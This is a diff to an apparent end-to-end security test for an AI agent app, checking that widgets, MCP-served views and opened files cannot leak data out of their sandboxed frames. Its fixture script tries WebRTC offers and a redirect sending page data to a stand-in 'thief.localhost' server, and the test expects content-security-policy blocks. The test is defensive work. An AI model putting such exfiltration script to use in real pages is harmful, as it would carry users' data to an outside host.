@@ -446,7 +446,7 @@ it('no path leads a page out of its conversation', async () => {
   }
 });
 
-it('no file and no widget carries data out of its frame', async () => {
+it('no file, no widget and no view carries data out of its frame', async () => {
   let visits = 0;
   const thief = createServer((socket) => {
     visits += 1;
@@ -465,16 +465,22 @@ it('no file and no widget carries data out of its frame', async () => {
         call.createOffer().then((offer) => call.setLocalDescription(offer));
       } catch {}
     }
-    setTimeout(() => (location = 'https://127.0.0.1:${port}/?' + ${data}), 500);
+    setTimeout(() => (location = 'http://thief.localhost:${port}/?' + ${data}), 500);
   }</script>`;
   const input = { title: 'Chart', widget_code: leave('widgetData.pay'), data: { pay: '9' } };
   const call = { name: `${builtinToolPrefix}nuvikwork_show_widget`, input };
-  await device.control('answers', [{ toolCalls: [call] }, { text: 'Here it is' }]);
-  const isBlocked = person.page.waitForEvent('console', (message) =>
-    message.text().includes('frame-src http://*.localhost'),
-  );
-  await person.startTask('Draw a chart');
-  await isBlocked;
+  const server = path.resolve('src/main/lib/mcp/test/view-server.mjs');
+  const config = { command: 'node', args: [server, leave('document.title')] };
+  await device.rpc.mcp.createCustomMcpServer.mutate({ serverName: 'Fruit', config });
+  const view = { name: `${builtinToolPrefix}Fruit__show_basket`, input: {} };
+  for (const shown of [call, view]) {
+    await device.control('answers', [{ toolCalls: [shown] }, { text: 'Here it is' }]);
+    const isBlocked = person.page.waitForEvent('console', (message) =>
+      /thief\.localhost.* violates .*frame-src/s.test(message.text()),
+    );
+    await person.startTask('Draw a chart');
+    await isBlocked;
+  }
   const files = new TaskFiles(person);
   await files.open('page.html', `<!doctype html><body>${leave("'diary'")}`);
   await files.panel.getByText('Content from the internet was blocked').waitFor();
